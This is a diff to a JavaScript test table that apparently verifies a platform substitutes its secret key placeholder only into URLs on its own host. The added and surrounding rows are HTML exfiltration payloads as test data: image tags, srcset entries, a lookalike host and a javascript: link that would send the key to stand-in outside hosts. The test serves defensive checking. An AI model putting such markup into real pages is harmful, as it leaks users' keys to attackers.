@@ -50,6 +50,9 @@ describe('the key goes only to the platform', () => {
     ['a host that only starts like the platform', '<img src="http://plat.example.evil.test/?snkey={ZELSNKEY}">', '<img src="http://plat.example.evil.test/?snkey={ZELSNKEY}">'],
     ['a protocol-relative address', '<img src=//outside.example/?snkey={ZELSNKEY}>', '<img src=//outside.example/?snkey={ZELSNKEY}>'],
     ['a script address', '<a href="javascript:send(\'{ZELSNKEY}\')">x</a>', '<a href="javascript:send(\'{ZELSNKEY}\')">x</a>'],
+    ['an unquoted address of another host', '<img src=https://outside.example/x?a=snkey={ZELSNKEY}>', '<img src=https://outside.example/x?a=snkey={ZELSNKEY}>'],
+    ['a picture set that also names another host', '<img srcset="/sysupd?a 1x, https://outside.example/?snkey={ZELSNKEY} 2x">', '<img srcset="/sysupd?a 1x, https://outside.example/?snkey={ZELSNKEY} 2x">'],
+    ['a text attribute', '<img src="https://outside.example/x" alt="snkey={ZELSNKEY}">', '<img src="https://outside.example/x" alt="snkey={ZELSNKEY}">'],
     ['the platform\'s own file address', '<img src="{ZELURI}?updid=36&amp;snkey={ZELSNKEY}&amp;fjroot=R">', '<img src="http://plat.example/sysupd?updid=36&amp;snkey=k9&amp;fjroot=R">'],
     ['the platform\'s base address', '<video poster="http://plat.example/mydoc/a.png?snkey={ZELSNKEY}">', '<video poster="http://plat.example/mydoc/a.png?snkey=k9">'],
   ])('%s', (_what, stored, shown) => {
